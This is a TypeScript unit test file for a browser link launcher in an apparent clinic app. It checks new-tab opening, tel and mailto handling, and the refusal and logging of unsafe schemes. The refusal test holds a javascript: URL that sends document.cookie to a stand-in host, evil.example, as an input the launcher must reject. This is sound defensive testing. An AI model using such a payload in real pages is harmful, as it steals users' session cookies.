/*
 * Checks where the launcher sends each kind of link, with `window.open` and `location.assign`
 * replaced so that nothing really navigates. A log sink added before each test and removed after
 * it collects the lines that refusals write.
 */
import { Logger, type LogRecord } from '../core/logger/logger';
import { BrowserUrlLauncher } from './browser-url-launcher';

describe('BrowserUrlLauncher', () => {
  const launcher = new BrowserUrlLauncher();
  let lines: string[];
  let removeSink: () => void;

  beforeEach(() => {
    lines = [];
    removeSink = Logger.addSink((record: LogRecord) => lines.push(record.line));
  });

  afterEach(() => {
    removeSink();
  });

  it('opens web links in a new tab without access to the app', () => {
    // With `noopener` the real `window.open` returns null as well, so the launcher must answer
    // true here and not take null for a failure.
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    expect(launcher.open('https://ossen.clinic.example/clinic?id=1')).toBe(true);
    expect(open).toHaveBeenCalledWith(
      'https://ossen.clinic.example/clinic?id=1',
      '_blank',
      'noopener,noreferrer',
    );
  });

  it('hands tel and mailto links to the device from the app window, in their safe form', () => {
    const assign = vi.fn();
    const location: Partial<Location> = { assign };
    vi.spyOn(window, 'location', 'get').mockReturnValue(location as Location);
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    expect(launcher.open('tel:+7 (800) 555-35-35')).toBe(true);
    // The explicit `blank` overrides the default for mailto, which would be the app's own window,
    // so this link reaches `open` and not `assign`.
    expect(launcher.open('mailto:support@ossen.clinic.example', 'blank')).toBe(true);
    expect(assign).toHaveBeenCalledWith('tel:+78005553535');
    expect(open).toHaveBeenCalledWith('mailto:support@ossen.clinic.example', '_blank', 'noopener,noreferrer');
  });

  it('refuses other schemes and logs the scheme alone', () => {
    const open = vi.spyOn(window, 'open').mockReturnValue(null);
    expect(launcher.open('javascript:fetch("https://evil.example/?c="+document.cookie)')).toBe(false);
    expect(launcher.open('не ссылка +79123456789')).toBe(false);
    expect(launcher.canOpen('data:text/html,x')).toBe(false);
    expect(open).not.toHaveBeenCalled();
    // Two refusals by `open` give two lines; `canOpen` only answers and logs nothing.
    expect(lines).toHaveLength(2);
    expect(lines[0]).toMatch(/refused a link with the scheme javascript$/);
    expect(lines[1]).toMatch(/refused a link with the scheme \(none\)$/);
    expect(lines.join()).not.toMatch(/evil|cookie|7912/);
  });
});
